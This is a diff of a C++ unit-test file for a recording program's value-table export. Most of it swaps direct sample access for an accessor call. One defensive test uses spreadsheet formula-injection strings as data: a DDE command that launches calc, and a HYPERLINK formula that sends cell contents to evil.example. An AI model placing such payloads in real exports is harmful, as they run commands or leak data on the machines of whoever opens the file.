@@ -26,7 +26,7 @@ void Fill(TRecording& rec, int samples, std::initializer_list<const char*> names
     for (const char* name : names) {
         auto ch = std::make_unique<TKanal>(QString::fromUtf8(name), code);
         ch->SetSampleCount(samples);
-        for (int i = 0; i < samples; ++i) ch->Values[std::size_t(i)] = float(i % 100) + float(k);
+        for (int i = 0; i < samples; ++i) ch->WriteSamples().Values()[std::size_t(i)] = float(i % 100) + float(k);
         rec.ChannelShown[std::size_t(k++)] = true;
         rec.Channels.push_back(std::move(ch));
     }
@@ -94,7 +94,7 @@ TEST(ValueTable, NearestSampleInViewPrefersTheEarlierOfTwo) {
 TEST(ValueTable, ValueKindsKeepTheSign) {
     TKanal ch(QStringLiteral("X"), 'B');
     ch.SetSampleCount(3);
-    ch.Values = {3.0f, -7.0f, 5.0f};
+    ch.WriteSamples().Values() = {3.0f, -7.0f, 5.0f};
     const struct {
         TValueKind kind;
         double value;
@@ -111,7 +111,7 @@ TEST(ValueTable, ValueKindsKeepTheSign) {
         EXPECT_EQ(FormatTableValue(v, u'.'), QLatin1String(c.text)) << int(c.kind);
     }
     // Ties go to the later sample.
-    ch.Values = {-4.0f, 4.0f, 1.0f, -1.0f};
+    ch.WriteSamples().Values() = {-4.0f, 4.0f, 1.0f, -1.0f};
     EXPECT_EQ(EvaluateInterval(ch, 0, 3, TValueKind::Maximum), 4);
     EXPECT_EQ(EvaluateInterval(ch, 0, 3, TValueKind::Minimum), -1);
     EXPECT_EQ(EvaluateInterval(ch, 1, 1, TValueKind::Average), 4) << "one sample: its value";
@@ -136,8 +136,8 @@ TEST(ValueTable, NumberFormatByMagnitude) {
 TEST(ValueTable, HeaderRowsAndQuoting) {
     TRecording rec;
     Fill(rec, 200, {"X", "Y"});
-    rec.Channels[0]->Values.assign(200, 12.3f);
-    rec.Channels[1]->Values.assign(200, 0.045f);
+    rec.Channels[0]->WriteSamples().Values().assign(200, 12.3f);
+    rec.Channels[1]->WriteSamples().Values().assign(200, 0.045f);
     Comment(rec, "Cliving room", 100);
     TValueTableSettings s;
     s.Kind = TValueKind::Current;
@@ -271,7 +271,7 @@ TEST(ValueTable, AudioCommentsAsEvents) {
 TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
     TRecording rec;
     Fill(rec, 10, {"=cmd|' /C calc'!A0"});
-    rec.Channels[0]->Values.assign(10, -2.0f);
+    rec.Channels[0]->WriteSamples().Values().assign(10, -2.0f);
     Comment(rec, "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", 5);
     const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
     ASSERT_EQ(t.Lines.size(), 2);
@@ -304,7 +304,7 @@ TEST(ValueTable, EventsInTimeOrderNotCreationOrder) {
     ASSERT_EQ(sets.size(), 1u);
     EXPECT_EQ(sets[0].Values, (std::vector<double>{97, 97, 97, 97}));
     // Values that tell the rows apart: sample % 100 three seconds before 100, 400, 700, 900.
-    rec.Channels[0]->Values[97] = 1, rec.Channels[0]->Values[397] = 2, rec.Channels[0]->Values[697] = 3, rec.Channels[0]->Values[897] = 4;
+    rec.Channels[0]->WriteSamples().Values()[97] = 1, rec.Channels[0]->WriteSamples().Values()[397] = 2, rec.Channels[0]->WriteSamples().Values()[697] = 3, rec.Channels[0]->WriteSamples().Values()[897] = 4;
     EXPECT_EQ(TablePointSets(rec, BuildTable(rec, Plain(TValueKind::Current)))[0].Values, (std::vector<double>{1, 2, 3, 4}));
 
     // Audio comments likewise by their time.
